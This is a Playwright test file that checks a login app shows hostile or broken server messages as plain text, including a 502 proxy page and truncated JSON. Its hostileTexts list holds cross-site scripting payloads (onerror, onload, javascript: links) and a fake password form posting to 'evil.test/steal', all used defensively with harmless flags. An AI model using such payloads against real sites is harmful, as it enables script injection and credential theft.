/*
 * The tests make the server give awkward answers and check that the app shows their words without
 * ever running them as markup. Each test first registers a fault through the dev fixture for one
 * path and method, then triggers that request from the screen and reads the toast or alert. For
 * the markup samples, a watcher attached before the request looks for a script flag and for
 * unwanted network calls. The rest cover answers that are not usable JSON or never arrive.
 */
import { Page } from '@playwright/test';
import { DANA, active, alertText, expect, expectPath, logIn, test } from './support/fixtures';

/** Server texts a hostile or broken server could send; each must show as written and do nothing. */
function hostileTexts(port: string): string[] {
  // The samples cover event handlers, an image load, a form with inputs and a script link. The
  // last is an ordinary sentence that merely resembles markup, so removing the suspicious parts
  // would fail as surely as running them.
  return [
    '<img src=x onerror="window.__hostile=1">',
    `<img src="http://127.0.0.1:${port}/hostile-pixel.png">`,
    '<form action="https://evil.test/steal"><input type="password" name="p"><button>Log in</button></form>',
    '<svg onload="window.__hostile=1"></svg>',
    '<a href="javascript:window.__hostile=1">Tap here</a>',
    'Marcus said onload= nothing & <b>left</b>',
  ];
}

/** Watches the page for any sign that a text ran as markup: a flag, or a call to the pixel. */
function watchHostile(page: Page): () => Promise<void> {
  // Requests are collected from this moment on, so the watcher has to be attached before the text
  // reaches the page. The check comes back as a function to be called once the text has been
  // shown.
  const calls: string[] = [];
  page.on('request', (request) => {
    const url = request.url();
    if (url.includes('hostile-pixel') || url.includes('evil.test')) calls.push(url);
  });
  return async () => {
    // The flag lives on the window, so a full page load would erase it, whereas the recorded calls
    // would remain.
    expect(
      await page.evaluate(() => (window as unknown as { __hostile?: unknown }).__hostile),
    ).toBeUndefined();
    expect(calls).toEqual([]);
  };
}

function port(page: Page): string {
  // The page must have been opened first, because a blank page has no port to read.
  return new URL(page.url()).port;
}

test.describe('server text reaches the screen as text', () => {
  test('a hostile recovery message shows in the toast as written and runs nothing', async ({ page, dev }) => {
    await page.goto('/login');
    const checkNothingRan = watchHostile(page);
    const message = hostileTexts(port(page)).join(' | ');
    await dev.post('/faults', { path: '/operator/forgot', method: 'POST', body: { message }, times: 1 });

    await active(page).getByRole('button', { name: 'Forgot my Password' }).click();
    const prompt = page.locator('ion-alert');
    await prompt.locator('input').fill(DANA.email);
    await prompt.getByRole('button', { name: 'Recover' }).click();

    const toast = page.locator('ion-toast .toast-message');
    await expect(toast).toHaveText(message);
    // Matching text shows what the reader sees, and this count shows that no element was built
    // from the tags.
    expect(await page.locator('ion-toast').locator('img, form, input, svg, a').count()).toBe(0);
    await expectPath(page, '/reset');
    await checkNothingRan();
  });

  test('a hostile refusal shows in the alert line by line as written and runs nothing', async ({
    page,
    dev,
  }) => {
    await page.goto('/login');
    const checkNothingRan = watchHostile(page);
    // The first of the six texts becomes the main message and the other five become errors of one
    // field. The alert is therefore expected to hold six lines in that same order.
    const [first, ...others] = hostileTexts(port(page));
    await dev.post('/faults', {
      path: '/operator/login',
      method: 'POST',
      status: 422,
      body: { message: first, errors: { email_phone: others } },
      times: 1,
    });

    await logIn(page, DANA.email);
    expect((await alertText(page)).split('\n')).toEqual([first, ...others]);
    const alert = page.locator('ion-alert .alert-message');
    expect(await alert.locator('img, form, input, svg, a').count()).toBe(0);
    await checkNothingRan();
    await page.getByRole('button', { name: 'OK' }).click();
    await expectPath(page, '/login');
  });

  test('a proxy error page shows as its words, not its markup', async ({ page, dev }) => {
    await dev.post('/faults', {
      path: '/operator/login',
      method: 'POST',
      status: 502,
      contentType: 'text/html',
      body:
        '<html><head><title>502 Bad Gateway</title><style>h1{color:red}</style></head>' +
        '<body><center><h1>502 Bad Gateway</h1></center><hr><center>nginx</center>' +
        '<script>window.__hostile=1</script></body></html>',
      times: 1,
    });
    await logIn(page, DANA.email);
    // The heading gives 502 Bad Gateway and the footer gives nginx, joined by a space. The title
    // repeats the heading's words, so keeping it would show them twice, and the style and script
    // contents must be left out too.
    expect(await alertText(page)).toBe('502 Bad Gateway nginx');
    expect(
      await page.evaluate(() => (window as unknown as { __hostile?: unknown }).__hostile),
    ).toBeUndefined();
  });

  test('a dropped connection shows exactly the two lines of no answer', async ({ page, dev }) => {
    // Not limited to once: the browser silently retries a request whose kept-alive connection was cut.
    await dev.post('/faults', { path: '/operator/login', method: 'POST', drop: true });
    await logIn(page, DANA.email);
    // The whole list is compared, so an extra line, such as a raw browser error, fails the test.
    expect((await alertText(page)).split('\n')).toEqual([
      'The request got an error.',
      'Check your internet connection.',
    ]);
  });

  test('an answer cut in the middle of its JSON shows the fallback line', async ({ page, dev }) => {
    // The status and content type both promise a good answer, so only parsing the body reveals the
    // cut. The exact match below also keeps the half message off the screen.
    await dev.post('/faults', {
      path: '/operator/login',
      method: 'POST',
      status: 200,
      contentType: 'application/json',
      body: '{"message": "half an ans',
      times: 1,
    });
    await logIn(page, DANA.email);
    expect(await alertText(page)).toBe('Sorry, something went wrong!');
  });
});
